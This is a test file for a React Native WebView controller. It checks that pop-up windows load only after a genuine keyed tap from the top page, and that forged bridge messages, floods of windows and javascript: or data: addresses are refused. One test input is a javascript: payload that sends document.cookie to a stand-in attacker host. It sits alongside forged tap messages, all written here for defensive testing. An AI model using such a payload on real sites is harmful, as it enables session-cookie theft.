import { render } from '@testing-library/react-native';

import { androidEvents, type LibraryEvent } from '../../../test-support/androidEvents';
import { allWebViews, emit, lastWebView, resetWebViews } from '../../../test-support/mockWebView';
import { tapPostOf } from '../../../test-support/pageTap';
import { MAX_WINDOW_ADDRESS_CHARS } from '../bridgeLimits';
import { createWebViewController } from '../createWebViewController';
import { formTapMessageHead } from '../pageScript';
import { WINDOW_TAP_MS } from '../windowGate';
import { WINDOW_LINES_PER_SECOND } from '../windowOpener';
import {
  ANDROID_CREATION_PARAMS,
  type NavigationCallbacks,
  type WebViewController,
} from '../controllerTypes';

const SHARE = 'https://share.example/?text=%D8%B7%D9%84%D8%A8';
const PHISH = 'https://phish.example/login';

/** A controller on a clock the test sets, with what it logs and what it asks the handler. */
function setUp(randomBytes?: (n: number) => Uint8Array) {
  let time = 50_000;
  const logged: string[] = [];
  const asked: string[] = [];
  const controller = createWebViewController(ANDROID_CREATION_PARAMS, {
    log: (line) => logged.push(line),
    now: () => time,
    ...(randomBytes && { randomBytes }),
  });
  controller.setNavigationCallbacks({
    onPageStarted() {},
    onPageFinished() {},
    onResourceError() {},
    onRendererGone() {},
    onNavigationRequest: (url) => {
      asked.push(url);
      return 'navigate';
    },
  });
  controller.setConsoleHandler(() => {});
  render(<controller.Surface />);
  const view = lastWebView();
  const tap = tapPostOf(view.props.injectedJavaScriptBeforeContentLoaded);
  const key = /\\"key\\":\\"([0-9a-f]+)\\"/.exec(
    String(view.props.injectedJavaScriptBeforeContentLoaded),
  )?.[1];
  return {
    logged,
    asked,
    tapPost: tap,
    tap: (url?: string) => emit('onMessage', { data: tap(url) }),
    formTap: (action: string) =>
      emit('onMessage', { data: `${formTapMessageHead(key!)}${JSON.stringify(action)}}` }),
    post: (data: string) => emit('onMessage', { data }),
    open: (targetUrl: string) => emit('onOpenWindow', { targetUrl }),
    loaded: () =>
      view.injectJavaScript.mock.calls.map(([js]) =>
        JSON.parse(/assign\((.*)\);true;$/.exec(js)![1]!),
      ),
    at: (ms: number) => {
      time = 50_000 + ms;
    },
  };
}

describe('a new window', () => {
  beforeEach(resetWebViews);

  it('replaces the page only after a tap, in either order of tap and window', () => {
    const s = setUp();
    s.tap(SHARE);
    // Exactly WINDOW_TAP_MS after the tap still counts; the last part of this test goes 1 ms past
    // it.
    s.at(WINDOW_TAP_MS);
    s.open(SHARE);
    expect(s.loaded()).toEqual([SHARE]);

    // The window came first: it waits for its tap, for as long.
    s.at(10_000);
    s.open(`${SHARE}&2`);
    expect(s.loaded()).toHaveLength(1);
    s.at(10_000 + WINDOW_TAP_MS);
    s.tap(`${SHARE}&2`);
    expect(s.loaded()).toEqual([SHARE, `${SHARE}&2`]);
    // The first window is loaded without a line. The second is logged as refused when it opens,
    // then gets another line when its tap arrives.
    expect(s.logged).toEqual([
      `🧭 Window opened without a tap, not loaded: ${SHARE}&2`,
      `🧭 Window's tap came after it, loading: ${SHARE}&2`,
    ]);
    // The handler is asked once for each loaded window, and not when a window opens without its
    // tap.
    expect(s.asked).toEqual([SHARE, `${SHARE}&2`]);

    // A tap too long after a window does not open it.
    s.at(20_000);
    s.open(PHISH);
    s.at(20_000 + WINDOW_TAP_MS + 1);
    s.tap(PHISH);
    expect(s.loaded()).toEqual([SHARE, `${SHARE}&2`]);
  });

  // An ad's frame can open windows all the time: it must not take the tap meant for another.
  it('gives a tap to the window it names, before and after an ad’s windows', () => {
    const s = setUp();
    s.open(PHISH);
    s.tap(SHARE);
    s.open(PHISH);
    s.open(SHARE);
    expect(s.loaded()).toEqual([SHARE]);
    // A tap that names no window is none: whichever frame's window came next would take it.
    s.at(5000);
    s.tap();
    s.open(`${SHARE}&next`);
    expect(s.loaded()).toEqual([SHARE]);
    expect(s.asked).toEqual([SHARE]);
  });

  // Each case prepares the state just before a window that must be refused. The forged posts go
  // through the same message channel as a real tap, but without its key.
  it.each<[string, (s: ReturnType<typeof setUp>) => void]>([
    ['no tap at all', () => {}],
    [
      'a tap too long before',
      (s) => {
        s.tap(PHISH);
        s.at(WINDOW_TAP_MS + 1);
      },
    ],
    [
      'a tap another window took',
      (s) => {
        s.tap(PHISH);
        s.open(PHISH);
      },
    ],
    // Any frame can post to the bridge: only the page script has the key.
    [
      'a forged tap',
      (s) => s.post('{"sefo":1,"kind":"tap","key":"00000000000000000000000000000000"}'),
    ],
    ['a tap of some other kind', (s) => s.post('{"sefo":1,"kind":"tap"}')],
  ])('is refused after %s, with a line and no question to the handler', (_name, before) => {
    const s = setUp();
    before(s);
    // One case loads a window of its own while preparing, so the counts are compared with those
    // from before the refused window and not with zero.
    const loaded = s.loaded().length;
    const asked = s.asked.length;
    s.open(PHISH);
    expect(s.loaded()).toHaveLength(loaded);
    expect(s.asked).toHaveLength(asked);
    expect(s.logged.at(-1)).toBe(`🧭 Window opened without a tap, not loaded: ${PHISH}`);
  });

  it('is refused unread past its length bound, tapped or not', () => {
    const s = setUp();
    const long = `https://x.example/${'\u202e'.repeat(MAX_WINDOW_ADDRESS_CHARS)}`;
    const fits = `https://x.example/${'a'.repeat(MAX_WINDOW_ADDRESS_CHARS - 18)}`;
    s.tap(fits);
    s.open(long);
    expect(s.asked).toEqual([]);
    expect(s.logged).toHaveLength(1);
    expect(s.logged[0]).toMatch(
      new RegExp(
        `^🧭 Window address too long, not opened: https://x\\.example/(\\\\u202e)+… \\(${long.length} characters\\)$`,
      ),
    );
    // The tap is still there for the window it was for.
    s.open(fits);
    expect(s.loaded()).toEqual([fits]);
  });

  it('writes a bounded number of lines for a flood of windows without a tap', () => {
    const s = setUp();
    for (let i = 0; i < 1000; i++) s.open(`${PHISH}?${i}`);
    s.at(1000);
    s.open(PHISH);
    expect(s.loaded()).toEqual([]);
    expect(s.asked).toEqual([]);
    expect(s.logged).toHaveLength(WINDOW_LINES_PER_SECOND + 2);
    expect(s.logged.slice(-2)).toEqual([
      `🧭 [${1000 - WINDOW_LINES_PER_SECOND} windows without a tap not logged, over ${WINDOW_LINES_PER_SECOND} a second]`,
      `🧭 Window opened without a tap, not loaded: ${PHISH}`,
    ]);
    // One window over is one window.
    s.at(2000);
    for (let i = 0; i <= WINDOW_LINES_PER_SECOND; i++) s.open(`${PHISH}?${i}`);
    s.at(3000);
    s.open(PHISH);
    expect(s.logged.at(-2)).toBe(
      `🧭 [1 window without a tap not logged, over ${WINDOW_LINES_PER_SECOND} a second]`,
    );
  });
});

describe('a tap', () => {
  beforeEach(resetWebViews);

  it('opens the waiting window it names, not another', () => {
    const s = setUp();
    s.open(PHISH);
    s.open(SHARE);
    s.tap(SHARE);
    expect(s.loaded()).toEqual([SHARE]);
  });

  // Shaped exactly like the page script's post, but with a key of the same length that is not
  // the view's.
  it('is not taken from a post with another key', () => {
    const s = setUp();
    const forged = s.tapPost(SHARE).replace(/"key":"[0-9a-f]+"/, `"key":"${'0'.repeat(32)}"`);
    expect(forged).not.toBe(s.tapPost(SHARE));
    s.post(forged);
    s.open(SHARE);
    expect(s.loaded()).toEqual([]);
  });

  it('counts only when the top page’s origin posted it, whichever frame has the key', () => {
    const s = setUp();
    emit('onLoadStart', { url: 'https://start.test.example/page', loading: true });
    emit('onMessage', { data: s.tapPost(SHARE), url: 'https://ads.example' });
    s.open(SHARE);
    expect(s.loaded()).toEqual([]);
    emit('onMessage', { data: s.tapPost(SHARE), url: 'https://start.test.example' });
    s.open(SHARE);
    expect(s.loaded()).toEqual([SHARE]);
  });

  it('sent for a form opens a window at the form’s address with its query, and no other', () => {
    const s = setUp();
    const action = 'https://start.test.example/search';
    s.formTap(action);
    s.open(`${PHISH}?q=1`);
    s.open(`${action}?q=${encodeURIComponent('طلب')}`);
    expect(s.loaded()).toEqual([`${action}?q=${encodeURIComponent('طلب')}`]);
  });
});

describe('the window key', () => {
  beforeEach(resetWebViews);

  it('comes from the system’s random source', () => {
    const bytes = Uint8Array.from({ length: 16 }, (_, i) => 0xf0 + i);
    const s = setUp(() => bytes);
    expect(s.tapPost('')).toContain('"key":"f0f1f2f3f4f5f6f7f8f9fafbfcfdfeff"');
  });

  it('is not made up when there is no random source: no window ever loads', () => {
    const logged: string[] = [];
    const controller = createWebViewController(ANDROID_CREATION_PARAMS, {
      log: (line) => logged.push(line),
      randomBytes: () => {
        throw new Error('unavailable');
      },
    });
    controller.setConsoleHandler(() => {});
    render(<controller.Surface />);
    const script = String(lastWebView().props.injectedJavaScriptBeforeContentLoaded);
    expect(script).not.toMatch(/"key"/);
    emit('onMessage', { data: '{"sefo":1,"kind":"tap","key":"","url":"https://x.example/"}' });
    emit('onOpenWindow', { targetUrl: 'https://x.example/' });
    expect(lastWebView().injectJavaScript).not.toHaveBeenCalled();
    expect(logged[0]).toBe('⚠️ No source of randomness: windows the page opens will not load');
  });
});

describe('a replaced view', () => {
  beforeEach(resetWebViews);

  /** A controller whose reports are recorded, its first view rendered. */
  function viewed() {
    const reports: string[] = [];
    const controller = createWebViewController(ANDROID_CREATION_PARAMS, { log: () => {} });
    controller.setNavigationCallbacks({
      onPageStarted: (url) => reports.push(`started ${url}`),
      onPageFinished: (url) => reports.push(`finished ${url}`),
      onResourceError: (d, main) => reports.push(`error ${d} ${main}`),
      onRendererGone: (crashed) => reports.push(`gone ${crashed}`),
      onNavigationRequest: () => 'navigate',
    });
    controller.loadRequest({ uri: 'https://start.test.example/', method: 'GET', headers: {} });
    const screen = render(<controller.Surface key={1} />);
    const first = lastWebView();
    const replay = (events: LibraryEvent[]) =>
      events.forEach(([prop, nativeEvent]) => {
        const handler = first.props[prop] as (e: unknown) => void;
        handler({ nativeEvent, preventDefault() {} });
      });
    return { reports, controller, screen, first, replay };
  }
  const batchEnd = () => new Promise<void>((resolve) => queueMicrotask(resolve));

  // A link arrives while the start page loads: the start page's finish comes before the new
  // view is there, and must not count for the link's view.
  it.each<[string, (c: WebViewController) => void]>([
    [
      'a link opened',
      (c) => c.openRequest({ uri: 'https://start.test.example/x', method: 'GET', headers: {} }),
    ],
    ['a recreated view', (c) => c.recreate()],
  ])('sends nothing once %s is asked for, before the new view mounts', async (_name, replace) => {
    const { reports, controller, screen, replay } = viewed();
    replay(androidEvents.success('https://start.test.example/'));
    await batchEnd();
    expect(reports).toEqual([
      'started https://start.test.example/',
      'finished https://start.test.example/',
    ]);
    replace(controller);
    replay(androidEvents.success('https://start.test.example/again'));
    replay(androidEvents.mainFrameFailure('https://start.test.example/again', 'net::ERR'));
    await batchEnd();
    expect(reports).toHaveLength(2);
    // The new view's own events count.
    screen.rerender(<controller.Surface key={2} />);
    expect(allWebViews()).toHaveLength(2);
    emit('onLoadStart', { url: 'https://start.test.example/x', loading: true });
    expect(reports.at(-1)).toBe('started https://start.test.example/x');
  });

  it.each([
    ['in the batch of its loss', false],
    ['in a later batch', true],
  ])('drops an error the dead view sends %s', async (_name, later) => {
    const { reports, replay } = viewed();
    replay(androidEvents.rendererGone('https://start.test.example/', true));
    if (later) await batchEnd();
    replay(androidEvents.mainFrameFailure('https://start.test.example/', 'net::ERR_FAILED'));
    await batchEnd();
    expect(reports).toEqual(['gone true']);
  });
});

describe('the window address', () => {
  beforeEach(resetWebViews);

  // A script address that merely mentions a web address is still a script.
  it.each([
    'javascript:location.href="https://start.test.example/"',
    'JavaScript:fetch("HTTPS://evil.example/?c="+document.cookie)',
    'data:text/html,<a href="https://x.example/">x</a>',
  ])('never loads the new window %j', (targetUrl) => {
    const s = setUp();
    // Tapped and approved, so only the address check can refuse it.
    s.tap(targetUrl);
    s.open(targetUrl);
    expect(s.loaded()).toEqual([]);
    // The scheme is compared without regard to case, and the address is loaded as it was written.
    // This also shows that the refusals above do not stop a later web address.
    s.tap('HTTPS://start.test.example/');
    s.open('HTTPS://start.test.example/');
    expect(s.loaded()).toEqual(['HTTPS://start.test.example/']);
  });
});

describe('a setting after the view exists', () => {
  beforeEach(resetWebViews);

  const START = 'https://sefo.test.example/';
  const callbacks = (verdict: 'navigate' | 'prevent'): NavigationCallbacks => ({
    onPageStarted() {},
    onPageFinished() {},
    onResourceError() {},
    onRendererGone() {},
    onNavigationRequest: () => verdict,
  });
  // Where created() sets the same thing, the value here differs from it, so a late call that got
  // through would change the view's props or its answers.
  const late: [keyof WebViewController, unknown][] = [
    ['setJavaScriptMode', 'disabled'],
    ['enableZoom', false],
    ['setBackgroundColor', '#000000'],
    ['setNavigationCallbacks', callbacks('prevent')],
    ['setUserAgent', 'Other/1.0'],
    ['setConsoleHandler', () => {}],
    ['loadRequest', { uri: 'https://other.test.example/', method: 'GET', headers: {} }],
    ['setWebContentsDebuggingEnabled', true],
    ['setMediaPlaybackRequiresUserGesture', true],
    ['setFileChooserHandler', () => []],
  ];
  // The setters take different argument types, so the cast lets one table drive them all.
  const call = (controller: WebViewController, name: keyof WebViewController, arg: unknown) =>
    (controller[name] as (a: unknown) => void)(arg);

  /** A controller set up as the app sets one up, its view rendered. */
  function created() {
    const controller = createWebViewController(ANDROID_CREATION_PARAMS, { log: () => {} });
    controller.setJavaScriptMode('unrestricted');
    controller.setBackgroundColor('#FFFFFF');
    controller.setNavigationCallbacks(callbacks('navigate'));
    controller.setUserAgent('Test/1.0');
    controller.loadRequest({ uri: START, method: 'GET', headers: {} });
    render(<controller.Surface />);
    return controller;
  }

  it.each(late)('%s fails loudly in development, not silently', (name, arg) => {
    const controller = created();
    // The message has to name the method, so that a developer can find the misplaced call.
    expect(() => call(controller, name, arg)).toThrow(`${name}() after the web view was created`);
  });

  it('changes nothing in a release build, where nothing may crash the app', () => {
    const controller = created();
    const props = lastWebView().props;
    // __DEV__ is global to the test file. It is put back in a finally block, or a failure here
    // would leave the other tests running as a release build.
    const dev = __DEV__;
    (globalThis as unknown as { __DEV__: boolean }).__DEV__ = false;
    try {
      for (const [name, arg] of late) call(controller, name, arg);
    } finally {
      (globalThis as unknown as { __DEV__: boolean }).__DEV__ = dev;
    }
    // A recreated view reads the settings again: they are still the first ones.
    controller.recreate();
    render(<controller.Surface />);
    expect(lastWebView().props).toMatchObject({
      source: { uri: START },
      userAgent: 'Test/1.0',
      javaScriptEnabled: true,
      style: props.style,
    });
    // The late callbacks answer "prevent", so true here proves that the first ones are still in
    // use.
    expect(emit('onShouldStartLoadWithRequest', { url: 'https://sefo.test.example/x' })).toBe(true);
  });
});
